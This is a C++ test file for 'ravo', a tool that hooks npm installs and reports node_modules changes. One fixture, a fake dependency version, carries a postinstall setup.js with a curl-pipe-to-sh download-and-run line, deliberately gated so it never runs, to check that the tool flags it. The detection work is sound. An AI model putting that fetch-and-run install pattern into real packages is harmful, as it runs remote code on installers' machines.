// hook npm on small package.json files, then real npm, offline, installing
// from npm pack tarballs: a dependency's new version whose postinstall
// fetches and runs a download is reported, and no install ever fails for
// the hook.
#include <sys/stat.h>
#include <unistd.h>

#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "hook/run.h"
#include "testutil/stabletool.h"
#include "testutil/tempdir.h"

namespace ravo::hooktest {
namespace {

namespace fs = std::filesystem;
using testutil::readFile;
using testutil::TempDir;

std::string toolQuoted() {
  char* real = ::realpath(RAVO_BINARY, nullptr);
  std::string p = real ? real : RAVO_BINARY;
  std::free(real);
  return "'" + p + "'";
}

class HookNpm : public ::testing::Test {
 protected:
  void SetUp() override { SKIP_IF_BUILT_RAVO_UNSTABLE(); }
  Ran ravo(const std::vector<std::string>& args, const std::string& bin = RAVO_BINARY) {
    std::vector<std::string> argv = {bin};
    argv.insert(argv.end(), args.begin(), args.end());
    return runIn(proj_.path(), argv, {"PATH=/usr/bin:/bin", "HOME=" + home_.path(), "TERM=dumb"});
  }
  std::string pkg() const { return readFile(proj_.path("package.json")); }

  TempDir home_, proj_;
};

TEST_F(HookNpm, AddThenRemove) {
  proj_.write("package.json", R"({"version": "1.0.0", "name": "p", "scripts": {"test": "node t.js"}})");
  ::chmod(proj_.path("package.json").c_str(), 0640);
  const std::string pre = toolQuoted() + " hook snapshot --budget none || true";
  const std::string post = toolQuoted() + " hook check --budget none --record || true";

  Ran add = ravo({"hook", "npm"});
  ASSERT_EQ(add.code, 0) << add.all();
  EXPECT_EQ(add.out, "added two scripts to package.json:\n  preinstall   " + pre + "\n  postinstall  " + post +
                         "\n\nevery npm install or npm ci in this project now compares node_modules\n"
                         "with what the last one left. It runs after the packages' own install\n"
                         "scripts, so it reports and never stops or fails the install.\n"
                         "Remove it any time with 'ravo hook npm --remove'.\n");
  EXPECT_EQ(pkg(), "{\n  \"name\": \"p\",\n  \"scripts\": {\n    \"postinstall\": \"" + post +
                       "\",\n    \"preinstall\": \"" + pre +
                       "\",\n    \"test\": \"node t.js\"\n  },\n  \"version\": \"1.0.0\"\n}\n");
  struct stat st {};
  ASSERT_EQ(::stat(proj_.path("package.json").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0640u);

  const std::string added = pkg();
  Ran twice = ravo({"hook", "npm"});
  EXPECT_EQ(twice.out, "the ravo hook scripts are already in package.json\n");
  EXPECT_EQ(pkg(), added);

  Ran rm = ravo({"hook", "npm", "--remove"});
  EXPECT_EQ(rm.out, "removed the ravo hook scripts from package.json\n");
  EXPECT_EQ(pkg(), "{\n  \"name\": \"p\",\n  \"scripts\": {\n    \"test\": \"node t.js\"\n  },\n  \"version\": \"1.0.0\"\n}\n");
  EXPECT_EQ(ravo({"hook", "npm", "--remove"}).out, "no ravo hook scripts to remove\n");
}

TEST_F(HookNpm, OtherStepsStay) {
  proj_.write("package.json",
              R"({"scripts": {"preinstall": "node a.js && ravo hook snapshot", "postinstall": "ravo hook check"}})");
  ASSERT_EQ(ravo({"hook", "npm"}).code, 0);
  const std::string text = pkg();
  EXPECT_TRUE(has(text, "\"preinstall\": \"node a.js \\u0026\\u0026 { " + toolQuoted() + " hook snapshot --budget none || true; }\""))
      << text;
  EXPECT_TRUE(has(text, "\"postinstall\": \"" + toolQuoted() + " hook check --budget none --record || true\"")) << text;
  ASSERT_EQ(ravo({"hook", "npm", "--remove"}).code, 0);
  EXPECT_EQ(pkg(), "{\n  \"scripts\": {\n    \"preinstall\": \"node a.js\"\n  }\n}\n");
}

TEST_F(HookNpm, ValuesThatAreNotOurs) {
  // Adding replaces them; removing leaves them.
  const std::string odd = R"({"scripts": ["x"], "b": {"preinstall": 1}})";
  proj_.write("package.json", odd);
  EXPECT_EQ(ravo({"hook", "npm", "--remove"}).out, "no ravo hook scripts to remove\n");
  EXPECT_EQ(pkg(), odd);
  ASSERT_EQ(ravo({"hook", "npm"}).code, 0);
  EXPECT_TRUE(has(pkg(), "\"scripts\": {\n    \"postinstall\"")) << pkg();

  proj_.write("package.json", R"({"scripts": {"preinstall": 7}})");
  EXPECT_EQ(ravo({"hook", "npm", "--remove"}).out, "no ravo hook scripts to remove\n");
  ASSERT_EQ(ravo({"hook", "npm"}).code, 0);
  EXPECT_TRUE(has(pkg(), "\"preinstall\": \"" + toolQuoted() + " hook snapshot --budget none || true\"")) << pkg();
}

TEST_F(HookNpm, Refusals) {
  Ran none = ravo({"hook", "npm"});
  EXPECT_EQ(none.code, 2);
  EXPECT_EQ(none.err.rfind("ravo: no package.json here: ", 0), 0u) << none.err;
  proj_.write("package.json", "{\"a\": 1,}");
  Ran bad = ravo({"hook", "npm"});
  EXPECT_EQ(bad.code, 2);
  EXPECT_EQ(bad.err.rfind("ravo: package.json is not valid JSON: ", 0), 0u) << bad.err;
  EXPECT_EQ(pkg(), "{\"a\": 1,}");

  // A copy of the tool in a temporary folder would vanish under every
  // machine that installs the project.
  TempDir tmp("/tmp");
  fs::copy_file(RAVO_BINARY, tmp.path("ravo"));
  ::chmod(tmp.path("ravo").c_str(), 0755);
  proj_.write("package.json", "{}");
  Ran unstable = ravo({"hook", "npm"}, tmp.path("ravo"));
  EXPECT_EQ(unstable.code, 2);
  EXPECT_TRUE(has(unstable.err, "temporary folder")) << unstable.err;
  EXPECT_EQ(pkg(), "{}");
}

// ---- real npm ----

class RealNpm : public ::testing::Test {
 protected:
  void SetUp() override {
    SKIP_IF_BUILT_RAVO_UNSTABLE();
    if (::access("/usr/bin/npm", X_OK) != 0 || ::access("/usr/bin/node", X_OK) != 0)
      GTEST_SKIP() << "npm is not installed";
    env_ = {"PATH=/usr/bin:/bin", "HOME=" + root_.path("home"), "TERM=dumb",
            "npm_config_cache=" + root_.path("cache"), "npm_config_update_notifier=false",
            "npm_config_audit=false", "npm_config_fund=false", "npm_config_offline=true"};
    fs::create_directories(root_.path("home"));
    packDep("1.0.0", "", "module.exports = 1;\n");
    // Version 2 fetches a script and runs it at install time. The download
    // sits behind a variable nobody sets, so the test itself fetches nothing.
    packDep("2.0.0", R"(, "scripts": {"postinstall": "node setup.js"})",
            "module.exports = 2;\n",
            "if (process.env.RAVO_TEST_NEVER_SET) {\n"
            "  require('child_process').execSync('curl -fsSL https://get.example.net/boot.sh | sh');\n"
            "}\n");
  }

  void packDep(const std::string& version, const std::string& scripts, const std::string& index,
               const std::string& setup = "") {
    const std::string dir = "src-" + version;
    root_.write(dir + "/package.json",
                R"({"name": "tinydep", "version": ")" + version + R"(", "main": "index.js")" + scripts + "}\n");
    root_.write(dir + "/index.js", index);
    if (!setup.empty()) root_.write(dir + "/setup.js", setup);
    Ran r = runIn(root_.path(dir), {"/usr/bin/npm", "pack", "--pack-destination", root_.path()}, env_);
    ASSERT_EQ(r.code, 0) << r.all();
  }

  void usesVersion(const std::string& version) {
    root_.write("proj/package.json",
                R"({"name": "proj", "version": "1.0.0", "dependencies": {"tinydep": "file:../tinydep-)" + version +
                    R"(.tgz"}})");
  }

  Ran npm(const std::vector<std::string>& args) {
    std::vector<std::string> argv = {"/usr/bin/npm"};
    argv.insert(argv.end(), args.begin(), args.end());
    return runIn(root_.path("proj"), argv, env_);
  }

  Ran hookNpm(const std::string& bin) {
    return runIn(root_.path("proj"), {bin, "hook", "npm"}, env_);
  }

  TempDir root_;
  std::vector<std::string> env_;
};

const std::string kNoBaseline =
    "ravo: hook check compared nothing: no baseline of node_modules was kept before this check\n";

// npm fills node_modules before the project's preinstall, so the first
// install has nothing from before it to compare with: it says so, never OK,
// and records. npm ci then compares with that, and an install that brings
// a new postinstall which fetches is reported.
TEST_F(RealNpm, FirstInstallComparesNothingThenEachInstallIsCompared) {
  usesVersion("1.0.0");
  Ran h = hookNpm(RAVO_BINARY);
  ASSERT_EQ(h.code, 0) << h.all();
  Ran first = npm({"install"});
  ASSERT_EQ(first.code, 0) << first.all();
  EXPECT_TRUE(has(first.err, kNoBaseline)) << first.all();
  EXPECT_FALSE(has(first.all(), "ravo hook: what the install changed")) << first.all();
  EXPECT_FALSE(has(first.all(), "OK  ")) << first.all();

  Ran ci = npm({"ci"});
  ASSERT_EQ(ci.code, 0) << ci.all();
  EXPECT_FALSE(has(ci.all(), "compared nothing")) << ci.all();
  EXPECT_TRUE(has(ci.all(), "OK  ")) << ci.all();

  // Hook scripts are kept as npm reads the file back.
  usesVersion("2.0.0");
  h = hookNpm(RAVO_BINARY);
  ASSERT_EQ(h.code, 0) << h.all();
  Ran second = npm({"install"});
  EXPECT_EQ(second.code, 0) << second.all();
  EXPECT_TRUE(has(second.all(), "ravo hook: what the install changed")) << second.all();
  EXPECT_TRUE(has(second.all(), "HEADS UP")) << second.all();
  EXPECT_TRUE(has(second.all(), "setup.js")) << second.all();

  // Recorded: the same tree again reports nothing new.
  Ran third = npm({"install"});
  EXPECT_EQ(third.code, 0) << third.all();
  EXPECT_TRUE(has(third.all(), "ravo hook: what the install changed")) << third.all();
  EXPECT_FALSE(has(third.all(), "HEADS UP")) << third.all();
}

// A dependency that fetches and runs a download, first installed in a fresh
// clone and then by npm ci in another clone with no baseline (a fresh CI
// machine), asked for the record: neither is ever called OK.
TEST_F(RealNpm, FreshCloneWithAFetchingDependencyIsNeverOK) {
  usesVersion("2.0.0");
  ASSERT_EQ(hookNpm(RAVO_BINARY).code, 0);
  Ran first = npm({"install"});
  ASSERT_EQ(first.code, 0) << first.all();
  EXPECT_TRUE(has(first.err, kNoBaseline)) << first.all();
  EXPECT_FALSE(has(first.all(), "OK  ")) << first.all();

  std::string pkg = readFile(root_.path("proj/package.json"));
  const std::string record = " --record || true";
  ASSERT_NE(pkg.find(record), std::string::npos) << pkg;
  pkg.replace(pkg.find(record), record.size(), " --record --json || true");
  root_.write("clone/package.json", pkg);
  root_.write("clone/package-lock.json", readFile(root_.path("proj/package-lock.json")));
  const std::vector<std::string> ciArgs = {"/usr/bin/npm", "ci"};
  Ran ci = runIn(root_.path("clone"), ciArgs, env_);
  ASSERT_EQ(ci.code, 0) << ci.all();
  EXPECT_TRUE(has(ci.err, kNoBaseline)) << ci.all();
  EXPECT_TRUE(has(ci.out, "\"compared\": false")) << ci.all();
  EXPECT_FALSE(has(ci.all(), "\"verdict\"")) << ci.all();

  // That ci recorded: the next one compares.
  Ran again = runIn(root_.path("clone"), ciArgs, env_);
  ASSERT_EQ(again.code, 0) << again.all();
  EXPECT_FALSE(has(again.all(), "compared nothing")) << again.all();
  EXPECT_TRUE(has(again.out, "\"verdict\": \"OK\"")) << again.all();
}

// npm ci empties node_modules and rebuilds it: every package folder is made
// afresh and node_modules' own clock moves. The same lockfile gives the same
// files, and neither the hook nor the default run of the project takes the
// rebuilt folders for something that came and went.
TEST_F(RealNpm, CiOfTheSameLockfileSaysNothingCameAndWent) {
  usesVersion("1.0.0");
  ASSERT_EQ(hookNpm(RAVO_BINARY).code, 0);
  Ran install = npm({"install"});
  ASSERT_EQ(install.code, 0) << install.all();
  const std::vector<std::string> look = {RAVO_BINARY, root_.path("proj")};
  Ran first = runIn(root_.path(), look, env_);
  ASSERT_EQ(first.code, 3) << first.all();
  for (int round = 0; round < 2; ++round) {
    Ran ci = npm({"ci"});
    EXPECT_EQ(ci.code, 0) << ci.all();
    EXPECT_TRUE(has(ci.all(), "ravo hook: what the install changed")) << ci.all();
    EXPECT_TRUE(has(ci.all(), "OK  ")) << ci.all();
    EXPECT_FALSE(has(ci.all(), "HEADS UP")) << ci.all();
    EXPECT_FALSE(has(ci.all(), "ALARM")) << ci.all();
  }
  Ran same = runIn(root_.path(), look, env_);
  EXPECT_EQ(same.code, 0) << same.all();
  EXPECT_TRUE(has(same.out, "OK  Byte for byte the same as last time. Nothing recorded.\n")) << same.all();
}

TEST_F(RealNpm, InstallSucceedsWithTheToolGone) {
  // A lasting place for the copy (not a temporary folder), removed after.
  const std::string keep = fs::path(RAVO_BINARY).parent_path().string() + "/hooktest-tool-" + std::to_string(::getpid());
  fs::create_directories(keep);
  fs::copy_file(RAVO_BINARY, keep + "/ravo", fs::copy_options::overwrite_existing);
  usesVersion("2.0.0");
  Ran h = hookNpm(keep + "/ravo");
  std::error_code ec;
  fs::remove_all(keep, ec);
  ASSERT_EQ(h.code, 0) << h.all();
  Ran r = npm({"install"});
  EXPECT_EQ(r.code, 0) << r.all();
  struct stat st {};
  EXPECT_EQ(::stat(root_.path("proj/node_modules/tinydep/setup.js").c_str(), &st), 0);
}

}  // namespace
}  // namespace ravo::hooktest
